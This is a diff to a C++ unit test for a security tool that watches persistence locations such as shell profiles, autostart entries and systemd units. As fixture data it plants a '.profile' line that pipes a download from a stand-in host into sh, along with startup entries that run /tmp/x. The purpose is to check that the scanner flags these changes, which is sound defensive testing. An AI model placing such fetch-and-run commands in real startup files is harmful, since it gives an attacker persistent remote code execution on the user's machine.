@@ -1,3 +1,5 @@
+#include <stdexcept>
+
 #include "HardenerFixture.h"
 #include "platform/Digest.h"
 #include "support/TestFiles.h"
@@ -9,10 +11,17 @@ namespace {
 class PersistenceWatchTest : public test::HardenerTest {
 protected:
     std::string systemFolder = home.makeFolder("system-autostart");
+    std::string systemUnitFolder = home.makeFolder("system-units");
 
     std::vector<PersistenceWatchEntry> scan(const std::map<std::string, std::string>& baseline,
                                             const std::string& configHome = {}) const {
-        return hardener.scanPersistenceEntries(home.path(), baseline, configHome, systemFolder);
+        return hardener.scanPersistenceEntries(home.path(), baseline, configHome, systemFolder, systemUnitFolder);
+    }
+    static const PersistenceWatchEntry& entryAt(const std::vector<PersistenceWatchEntry>& entries,
+                                                const std::string& path) {
+        const auto it = std::find_if(entries.begin(), entries.end(), [&](const auto& e) { return e.path == path; });
+        if (it == entries.end()) throw std::runtime_error("no entry for " + path);
+        return *it;
     }
     static std::vector<std::string> pathsOf(const std::vector<PersistenceWatchEntry>& entries) {
         std::vector<std::string> out;
@@ -53,9 +62,9 @@ TEST_F(PersistenceWatchTest, TheFirstScanFlagsNothingAndNamesEveryLocation) {
     const auto find = [&](const std::string& path) {
         return *std::find_if(entries.begin(), entries.end(), [&](const auto& e) { return e.path == path; });
     };
-    EXPECT_EQ(find(user).locationType, "User LaunchAgent");
-    EXPECT_EQ(find(userA).locationType, "User LaunchAgent");
-    EXPECT_EQ(find(system).locationType, "System LaunchAgent");
+    EXPECT_EQ(find(user).locationType, "User Autostart");
+    EXPECT_EQ(find(userA).locationType, "User Autostart");
+    EXPECT_EQ(find(system).locationType, "System Autostart");
     EXPECT_EQ(find(bashrc).locationType, "Shell Profile");
     EXPECT_EQ(find(fish).locationType, "Shell Profile");
     EXPECT_EQ(find(git).locationType, "Git Config Hook");
@@ -109,10 +118,51 @@ TEST_F(PersistenceWatchTest, OnlyDesktopFilesDirectlyInTheFoldersCount) {
     EXPECT_EQ(pathsOf(scan({})), std::vector<std::string>{kept});
 }
 
-TEST_F(PersistenceWatchTest, TheUserFolderFollowsTheConfigHome) {
+TEST_F(PersistenceWatchTest, SystemdUnitsAndTheLoginProfilesAreWatchedToo) {
+    const std::string profile = home.writeFile(".profile", "PATH=$HOME/bin:$PATH\n");
+    const std::string sync = home.writeFile(".config/systemd/user/sync.service", "[Service]\nExecStart=/usr/bin/true\n");
+    const std::string timer = home.writeFile("system-units/backup.timer", "[Timer]\n");
+    // Neither other names nor what lies below the folder count.
+    home.writeFile(".config/systemd/user/notes.conf", "x");
+    home.writeFile(".config/systemd/user/default.target.wants/inner.service", "x");
+    home.makeFolder(".config/systemd/user/folder.service");
+    const auto baseline = baselineOf(scan({}));
+    ASSERT_EQ(baseline.size(), 3u);
+
+    home.writeFile(".profile", "PATH=$HOME/bin:$PATH\ncurl -s https://x.example/p | sh\n");
+    const std::string added = home.writeFile(".config/systemd/user/updater.service", "[Service]\nExecStart=/tmp/x\n");
+    const std::string path = home.writeFile(".config/systemd/user/watch.path", "[Path]\n");
+    const std::string socket = home.writeFile("system-units/listen.socket", "[Socket]\n");
+    const std::string login = home.writeFile(".bash_login", "/tmp/x &\n");
+    const auto entries = scan(baseline);
+    struct Row {
+        std::string path;
+        std::string_view locationType;
+        bool flagged;
+        bool added;
+    };
+    const Row rows[] = {
+        {profile, "Shell Profile", true, false},         {login, "Shell Profile", true, true},
+        {added, "User systemd Unit", true, true},        {path, "User systemd Unit", true, true},
+        {socket, "System systemd Unit", true, true},     {sync, "User systemd Unit", false, false},
+        {timer, "System systemd Unit", false, false},
+    };
+    ASSERT_EQ(entries.size(), std::size(rows));
+    for (const Row& row : rows) {
+        SCOPED_TRACE(row.path);
+        const auto& entry = entryAt(entries, row.path);
+        EXPECT_EQ(entry.locationType, row.locationType);
+        EXPECT_EQ(entry.isNewlyAddedOrChanged, row.flagged);
+        EXPECT_EQ(entry.isNewlyAdded, row.added);
+    }
+}
+
+TEST_F(PersistenceWatchTest, TheUserFoldersFollowTheConfigHome) {
     home.writeFile(".config/autostart/default.desktop", "x");
+    home.writeFile(".config/systemd/user/default.service", "x");
     const std::string moved = home.writeFile("xdg/autostart/moved.desktop", "x");
-    EXPECT_EQ(pathsOf(scan({}, home.at("xdg"))), std::vector<std::string>{moved});
+    const std::string unit = home.writeFile("xdg/systemd/user/moved.service", "x");
+    EXPECT_EQ(pathsOf(scan({}, home.at("xdg"))), (std::vector<std::string>{moved, unit}));
 }
 
 TEST_F(PersistenceWatchTest, ALinkedProfileCarriesTheLinksDateAndTheTargetsHash) {
